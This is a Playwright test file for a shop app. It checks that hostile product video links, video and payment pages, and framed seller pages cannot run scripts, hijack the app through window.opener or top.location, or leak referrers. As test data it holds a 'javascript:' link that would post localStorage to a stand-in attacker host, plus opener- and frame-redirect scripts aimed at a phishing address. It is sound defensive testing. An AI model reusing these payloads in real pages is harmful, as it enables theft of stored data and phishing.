// Hostile links and pages: a seller's product data and the pages the app opens never reach the
// app's tab, its storage or the buyer's sign-in.
import assert from 'node:assert/strict';
import type { BrowserContext, Page } from 'playwright-core';
import { tr, type TextKey } from '../../src/i18n';
import { started, signIn } from '../support/app';
import { demoShop, journey } from '../support/fixtures';
import { alertText, until } from '../support/waits';
import { fetchWhole, rewrittenHeaders } from '../support/rewrite';

const shop = demoShop();
const uk = (key: TextKey) => tr('uk', key);
const EVIL = 'http://evil.test';
const escapeRe = (value: string) => value.replace(/[.*+?^${}()|[\]\\]/g, '\\$&');

/** Every request that reaches the foreign host, which answers each with an empty page. */
async function evilHost(context: BrowserContext): Promise<string[]> {
  const seen: string[] = [];
  // The route is set on the context rather than on the page, so it also catches requests from
  // pop-ups and frames.
  await context.route(`${EVIL}/**`, async (route) => {
    seen.push(route.request().url());
    await route.fulfill({ status: 200, contentType: 'text/html', body: '<p>evil</p>' });
  });
  // The array is returned while still empty and fills as requests arrive, so callers must read it
  // after the action they test, not before.
  return seen;
}

/** The shop's catalog with the first product renamed and given `videoUrl`. */
async function productWithVideo(page: Page, videoUrl: string): Promise<string> {
  const name = 'Ворожа лампа';
  await page.route(/mobile-api\.php\?action=catalog/, async (route) => {
    const response = await fetchWhole(route);
    const catalog = (await response.json()) as { products: Record<string, unknown>[] };
    // Only the title and the video link are replaced; the spread keeps the other fields of the
    // first product, so the app can list and open it as usual.
    catalog.products[0] = { ...catalog.products[0], title: name, video_url: videoUrl };
    await route.fulfill({ response, headers: rewrittenHeaders(response), json: catalog });
  });
  return name;
}

/**
 * Finds the product through the search on the home tab and returns its open sheet. It waits for
 * the video button, so it suits only a product with a video link, such as the one productWithVideo
 * prepares; that route must be set before the app loads its catalog.
 */
async function openProduct(page: Page, name: string) {
  await page.getByRole('tab', { name: uk('home') }).click();
  await page.getByLabel(uk('search')).first().fill(name);
  await page
    .getByRole('button', { name: new RegExp(`^${name}`) })
    .first()
    .click();
  const sheet = page.getByRole('dialog');
  await sheet.getByRole('button', { name: uk('video') }).waitFor();
  return sheet;
}

journey(
  'a product video link of "javascript:" runs nothing and reads nothing; the buyer is told it was refused',
  async ({ page, context, open }) => {
    const stolen = await evilHost(context);
    // If this link ran, it would post the whole local storage to the foreign host. With `no-cors`
    // the request needs no permission from that host, so a missing CORS header cannot be the
    // reason for an empty list.
    const steal = `javascript:fetch('${EVIL}/steal',{method:'POST',mode:'no-cors',body:JSON.stringify(localStorage)})`;
    const name = await productWithVideo(page, steal);
    const popups: Page[] = [];
    // Registered before the press, so that a window opened by the link would be counted even if it
    // closed again at once.
    context.on('page', (p) => popups.push(p));
    await started(page, open);
    await signIn(page);
    const sheet = await openProduct(page, name);
    await sheet.getByRole('button', { name: uk('video') }).click();
    // Something that must not happen gives no event to wait for, so the test allows a fixed time
    // for a request or window to appear before checking for none.
    await page.waitForTimeout(700);
    assert.deepEqual(stolen, []);
    assert.equal(popups.length, 0);
    assert.equal(await alertText(sheet), uk('linkRefused'));
  },
);

journey(
  'a video page cannot replace the app through its opener, and learns no referrer',
  async ({ page, context, open }) => {
    const seen = await evilHost(context);
    const referrers: (string | undefined)[] = [];
    await context.route('https://video.example/**', async (route) => {
      // A missing header comes back as null and is stored as undefined. The final comparison with
      // `[undefined]` therefore proves two things: the page was requested exactly once, and
      // without a referrer.
      referrers.push((await route.request().headerValue('referer')) ?? undefined);
      await route.fulfill({
        contentType: 'text/html',
        body: `<script>document.title = String(window.opener === null); if (window.opener) window.opener.location = '${EVIL}/phish';</script>`,
      });
    });
    const name = await productWithVideo(page, 'https://video.example/review');
    await started(page, open);
    const appAddress = page.url();
    const sheet = await openProduct(page, name);
    // The wait starts before the click and is awaited after it; started later, it could miss a
    // window that opens immediately.
    const popup = page.waitForEvent('popup');
    await sheet.getByRole('button', { name: uk('video') }).click();
    const video = await popup;
    await video.waitForLoadState();
    // The title stays empty until the page's script has run, and either outcome, "true" or
    // "false", ends the wait.
    await until(async () => (await video.title()) !== '');
    assert.equal(await video.title(), 'true');
    await page.waitForTimeout(500);
    // Still the app, at the address of the sheet it shows.
    assert.match(page.url(), new RegExp(`^${escapeRe(appAddress)}product/[^/]+$`));
    assert.deepEqual(seen, []);
    assert.deepEqual(referrers, [undefined]);
  },
);

/**
 * Opens the orders sheet from the account tab and returns it once a pay button shows. The callers
 * sign in first, and the demo buyer must have an order that can still be paid.
 */
async function openPayment(page: Page) {
  await page.getByRole('tab', { name: uk('account') }).click();
  await page
    .getByRole('button', { name: uk('orders') })
    .first()
    .click();
  const orders = page.getByRole('dialog', { name: uk('orders') });
  await orders
    .getByRole('button', { name: uk('pay'), exact: true })
    .first()
    .waitFor();
  return orders;
}

journey(
  'a payment page cannot replace the app through its opener, and learns no referrer',
  async ({ page, context, open }) => {
    const seen = await evilHost(context);
    const referrers: (string | undefined)[] = [];
    await context.route(/\/pay\.php/, async (route) => {
      referrers.push((await route.request().headerValue('referer')) ?? undefined);
      await route.fulfill({
        contentType: 'text/html',
        body: `<script>document.title = String(window.opener === null); if (window.opener) window.opener.location = '${EVIL}/phish';</script>`,
      });
    });
    await started(page, open);
    await signIn(page);
    const appAddress = page.url();
    const orders = await openPayment(page);
    const popup = page.waitForEvent('popup');
    await orders
      .getByRole('button', { name: uk('pay'), exact: true })
      .first()
      .click();
    const payment = await popup;
    // The new window may exist before it is sent to the payment page, so its title is read only
    // after it has reached that address.
    await payment.waitForURL(/\/pay\.php/);
    await until(async () => (await payment.title()) !== '');
    assert.equal(await payment.title(), 'true');
    // The reminder is information for the buyer, not a failure.
    await orders
      .getByRole('status')
      .filter({ hasText: uk('returnToApp') })
      .waitFor();
    // Checked after the reminder has appeared, so a count of zero is not merely the state before
    // the app reacted.
    assert.equal(await orders.getByRole('alert').count(), 0);
    await page.waitForTimeout(500);
    // Still the app, at the address of the sheet it shows.
    assert.equal(page.url(), new URL('/orders', appAddress).href);
    assert.deepEqual(seen, []);
    assert.deepEqual(referrers, [undefined]);
  },
);

journey(
  'the payment window opens within the press, so a slow answer is not caught by the pop-up blocker',
  async ({ page, open }) => {
    await started(page, open);
    await signIn(page);
    const orders = await openPayment(page);
    // Longer than the browser lets a press open pop-ups after it (5 s), shorter than the test
    // build's 6 s time bound.
    await shop.drill({ action: 'payment', fault: 'delay', ms: 5500 });
    // The 3 s limit is what tests the rule: the answer is held back for 5.5 s, so a window that
    // waited for it would come too late and fail here. The 15 s allowed below for the payment
    // address then covers the delay.
    const popup = page.waitForEvent('popup', { timeout: 3000 });
    await orders
      .getByRole('button', { name: uk('pay'), exact: true })
      .first()
      .click();
    const payment = await popup;
    await payment.waitForURL(/\/pay\.php/, { timeout: 15000 });
    await orders
      .getByRole('status')
      .filter({ hasText: uk('returnToApp') })
      .waitFor();
  },
);

journey(
  'when the payment window cannot be opened, "returnToApp" is not shown and the notice says so',
  async ({ page, open }) => {
    // An init script runs before the page's own scripts, so it has to be added before the app
    // starts. A null result is what a browser's pop-up blocker gives.
    await page.addInitScript(() => {
      window.open = () => null;
    });
    await started(page, open);
    await signIn(page);
    const orders = await openPayment(page);
    const reloads: string[] = [];
    // Listening starts after the orders sheet is open, so that loading the list for the first time
    // is not mistaken for a reload after the failed payment.
    page.on('request', (r) => {
      if (r.url().includes('action=orders')) reloads.push(r.url());
    });
    await orders
      .getByRole('button', { name: uk('pay'), exact: true })
      .first()
      .click();
    assert.equal(await alertText(orders), uk('paymentNotOpened'));
    assert.equal(await orders.getByText(uk('returnToApp')).count(), 0);
    assert.deepEqual(reloads, []);
  },
);

journey(
  'a page in the web sheet, or a frame inside it, cannot replace the app by setting top.location',
  async ({ page, context, open }) => {
    const seen = await evilHost(context);
    // Two attempts in one page: a button that sets top.location directly, and another inside a
    // nested frame. `&quot;` keeps the inner handler's quotes from ending the srcdoc attribute
    // early.
    const framed = `<button id="go" onclick="top.location='${EVIL}/framed'">go</button>
    <iframe id="inner" srcdoc="<button id=inner-go onclick=&quot;top.location='${EVIL}/inner'&quot;>inner</button>"></iframe>`;
    await context.route(/\/seller\.php/, (route) => route.fulfill({ contentType: 'text/html', body: framed }));
    await started(page, open);
    const appAddress = page.url();
    await page.getByRole('tab', { name: uk('account') }).click();
    await page
      .getByRole('button', { name: uk('sellerLogin') })
      .first()
      .click();
    const sheet = page.getByRole('dialog', { name: uk('sellerLogin') });
    const frame = sheet.frameLocator('iframe');
    // Real clicks matter, because browsers may let a frame move the top page only after a user's
    // action; a script running on load could be refused for that reason alone.
    await frame.locator('#go').click();
    await frame.frameLocator('#inner').locator('#inner-go').click();
    await page.waitForTimeout(700);
    assert.equal(page.url(), appAddress);
    assert.deepEqual(seen, []);
    // The address alone would not show a closed sheet, so the sheet itself must still be there.
    await sheet.waitFor();
  },
);
